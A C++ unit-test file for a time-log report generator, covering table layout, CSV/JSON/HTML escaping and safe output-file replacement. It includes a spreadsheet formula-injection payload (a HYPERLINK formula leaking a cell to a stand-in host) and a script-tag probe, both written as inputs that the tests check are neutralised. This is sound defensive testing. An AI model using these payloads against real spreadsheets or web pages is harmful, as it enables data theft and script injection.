// The report's forms from a hand-made report: the exact text table, CSV and JSON quoting,
// and the file the report is written to.
#include <gtest/gtest.h>

#include "formats.h"
#include "output.h"
#include "report_fixture.h"

namespace report {
namespace {

// Totals as a log gives them: the time billed is the time worked.
Totals Worked(long sessions, std::int64_t seconds, std::int64_t cents) { return {sessions, seconds, seconds, cents, 0}; }

LogReport Sample() {
    LogReport log;
    log.path = "jobs/acme.log";
    log.rows[{"2026-12-14", "Design review"}] = Worked(2, 11700, 29250);
    log.rows[{"2026-12-14", "Caf\xC3\xA9, \"north\""}] = Worked(1, 2700, 6750);
    log.rows[{"2026-12-15", ""}] = Worked(1, 360000, -5);
    for (const auto& [key, t] : log.rows) log.total.Add(t);
    log.open.push_back({{2026, 12, 16}, 9, 5, 0, "Line\nbreak", 12});
    log.resets.push_back({{2026, 12, 17}, 17, 0, 1, "", 14});
    return log;
}

TEST(Formats, TheTextTableIsAlignedWithTotalsPerLogAndAGrandTotal) {
    LogReport second;
    second.path = "b.log";
    second.rows[{"2026-12-14", "x"}] = Worked(1, 60, 100);
    second.total = Worked(1, 60, 100);
    EXPECT_EQ(TextReport({Sample(), second}, View{}),
              "jobs/acme.log\n"
              "Date         Task           Sessions       Time   Hours  Amount\n"
              "2026-12-14   Caf\xC3\xA9, \"north\"         1    0:45:00    0.75   67.50\n"
              "2026-12-14   Design review         2    3:15:00    3.25  292.50\n"
              "2026-12-15                         1  100:00:00  100.00   -0.05\n"
              "Total                              4  104:00:00  104.00  359.95\n"
              "Open, not counted: 2026-12-16 09:05:00  Line break\n"
              "Counters reset: 2026-12-17 17:00:01\n"
              "\n"
              "b.log\n"
              "Date         Task           Sessions       Time   Hours  Amount\n"
              "2026-12-14   x                     1    0:01:00    0.02    1.00\n"
              "Total                              1    0:01:00    0.02    1.00\n"
              "\n"
              "Grand total                        5  104:01:00  104.02  360.95\n");
    LogReport byTask;
    byTask.path = "t.log";
    byTask.rows[{"", "x"}] = Worked(1, 60, 100);
    byTask.total = Worked(1, 60, 100);
    EXPECT_EQ(TextReport({byTask}, View{Grouping::Task, false, {}, {}, {}}),
              "t.log\n"
              "Task   Sessions     Time  Hours  Amount\n"
              "x             1  0:01:00   0.02    1.00\n"
              "Total         1  0:01:00   0.02    1.00\n");
}

TEST(Formats, ATimersReportShowsItsTitleRateAddInsAndTheTimeBilled) {
    LogReport log;
    log.path = "/jobs/acme.log";
    log.heading = "Acme Ltd";
    log.timer = TimerInfo{85.0, 0, 0};
    log.rows[{"2026-12-14", "Design"}] = {2, 5000, 5400, 12750 + 250, 250};
    log.total = log.rows.begin()->second;
    View view;
    view.rounded = true;
    view.numbers = {",", ".", ",", ".", "\xE2\x82\xAC", false, true};  // as de_DE writes them
    EXPECT_EQ(TextReport({log}, view),
              "Acme Ltd\n"
              "Rate 85,00\xC2\xA0\xE2\x82\xAC an hour, log /jobs/acme.log\n"
              "Date        Task    Sessions     Time   Billed  Hours  Add-ins    Amount\n"
              "2026-12-14  Design         2  1:23:20  1:30:00   1,50   2,50\xC2\xA0\xE2\x82\xAC  130,00\xC2\xA0\xE2\x82\xAC\n"
              "Total                      2  1:23:20  1:30:00   1,50   2,50\xC2\xA0\xE2\x82\xAC  130,00\xC2\xA0\xE2\x82\xAC\n");
}

TEST(Formats, ALongTaskIsCutInTheTextTableAndKeptWholeElsewhere) {
    LogReport log;
    log.path = "a.log";
    const std::string task = "\xC3\xA9" + std::string(70000, 'x');
    log.rows[{"2026-12-14", task}] = Worked(1, 60, 100);
    for (int i = 0; i < 1000; ++i) log.rows[{"2026-12-15", "t" + std::to_string(i)}] = Worked(1, 60, 100);
    const std::string text = TextReport({log}, View{});
    // No row is padded to the long task: the table stays as small as its rows.
    EXPECT_LT(text.size(), 1002u * 120);
    EXPECT_NE(text.find("2026-12-14  \xC3\xA9" + std::string(58, 'x') + "\xE2\x80\xA6  "), std::string::npos);
    EXPECT_NE(CsvReport({log}).find(task), std::string::npos);
    EXPECT_NE(JsonReport({log}, View{}).find(task), std::string::npos);
    EXPECT_NE(HtmlReport({log}, View{}).find(task), std::string::npos);
}

TEST(Formats, CsvFieldsAreQuotedAsRfc4180Says) {
    LogReport log = Sample();
    log.path = "jobs/a,b.log";
    log.heading = "a,b";
    EXPECT_EQ(CsvReport({log}),
              "log,period,task,sessions,seconds,hours,amount,timer,billed_seconds,add_ins\r\n"
              "\"jobs/a,b.log\",2026-12-14,\"Caf\xC3\xA9, \"\"north\"\"\",1,2700,0.75,67.50,\"a,b\",2700,\r\n"
              "\"jobs/a,b.log\",2026-12-14,Design review,2,11700,3.25,292.50,\"a,b\",11700,\r\n"
              "\"jobs/a,b.log\",2026-12-15,,1,360000,100.00,-0.05,\"a,b\",360000,\r\n");
}

TEST(Formats, CsvTextsThatASpreadsheetWouldEvaluateStayTexts) {
    const std::pair<const char*, const char*> cases[] = {
        {"=HYPERLINK(\"http://x/?leak=\"&G2;\"x\")", "\"'=HYPERLINK(\"\"http://x/?leak=\"\"&G2;\"\"x\"\")\""},
        {"+1", "'+1"},
        {"-2+3", "'-2+3"},
        {"@SUM(A1)", "'@SUM(A1)"},
        {"\tx", "'\tx"},
        {"\rx", "\"'\rx\""},
        {"a=b", "a=b"},
        {"Design", "Design"},
    };
    for (const auto& [task, field] : cases) {
        LogReport log;
        log.path = task;
        log.heading = task;
        log.rows[{"2026-12-14", task}] = Worked(1, 60, -100);
        const std::string row = CsvReport({log}).substr(CsvReport({log}).find("\r\n") + 2);
        // The log, the task and the heading guarded; the figures, negative ones too, as they are.
        EXPECT_EQ(row, std::string(field) + ",2026-12-14," + field + ",1,60,0.02,-1.00," + field + ",60,\r\n") << task;
    }
}

TEST(Formats, JsonEscapesQuotesBackslashesAndControls) {
    LogReport log = Sample();
    log.path = "C:\\jobs\\acme.log";
    const std::string json = JsonReport({log}, View{});
    EXPECT_NE(json.find("{\"log\": \"C:\\\\jobs\\\\acme.log\","), std::string::npos) << json;
    EXPECT_NE(json.find("\"task\": \"Caf\xC3\xA9, \\\"north\\\"\""), std::string::npos) << json;
    EXPECT_NE(json.find("\"open\": [{\"date\": \"2026-12-16\", \"time\": \"09:05:00\", \"task\": \"Line\\u000abreak\"}]"),
              std::string::npos)
        << json;
    EXPECT_NE(json.find("\"total_seconds\": 374400, \"total_billed_seconds\": 374400, \"total_amount\": 359.95}"),
              std::string::npos)
        << json;
}

TEST(Formats, HtmlEscapesTextsAndNeedsNothingFromTheNetwork) {
    LogReport log = Sample();
    log.path = "<script>alert(1)</script>.log";
    const std::string html = HtmlReport({log}, View{});
    EXPECT_EQ(html.find("<script"), std::string::npos);
    EXPECT_NE(html.find("&lt;script&gt;alert(1)&lt;/script&gt;.log"), std::string::npos);
    EXPECT_EQ(html.find("http://"), html.find("http://www.w3.org/2000/svg"));  // the SVG name space alone
    EXPECT_EQ(html.find("https://"), std::string::npos);
    EXPECT_NE(html.find("Content-Security-Policy"), std::string::npos);
}

class Output : public ::testing::Test, protected ReportFolder {};

TEST_F(Output, TheReportReplacesItsFileWholeAndNeverALog) {
    std::string out = Write("report.csv", "old");
    // A mode unlike the usual default for new files, so the check below shows that it was carried
    // over from the replaced file.
    chmod(out.c_str(), 0640);
    std::string error;
    ASSERT_TRUE(WriteOutput(out, "new report", {Path("a.log")}, error)) << error;
    std::ifstream in(out);
    std::string text((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
    EXPECT_EQ(text, "new report");
    struct stat st = {};
    stat(out.c_str(), &st);
    EXPECT_EQ(st.st_mode & 0777, 0640u);

    const std::string line = "Start\tMon Jan 03 09:15:00\t00:00:00\t$0.00\t\r\n";
    std::string log = Write("a.log", line);
    std::filesystem::create_symlink(log, Path("link.csv"));
    // The link has another name but leads to the log, so comparing path texts would not be enough
    // to refuse it.
    for (const std::string& target : {log, Path("link.csv")}) {
        EXPECT_FALSE(WriteOutput(target, "report", {log}, error)) << target;
        EXPECT_EQ(error, "it is one of the logs");
    }
    EXPECT_EQ(std::filesystem::file_size(log), line.size());

    EXPECT_FALSE(WriteOutput(Path("no/such/folder.csv"), "report", {}, error));
    EXPECT_EQ(error, "No such file or directory");
    // rfind with position 0 tests for a prefix: neither the successful write nor the refused ones
    // may leave a file of that name behind.
    for (const auto& entry : std::filesystem::directory_iterator(Path("")))
        EXPECT_EQ(entry.path().filename().string().rfind(".kbx-report", 0), std::string::npos) << entry.path();
}

}  // namespace
}  // namespace report
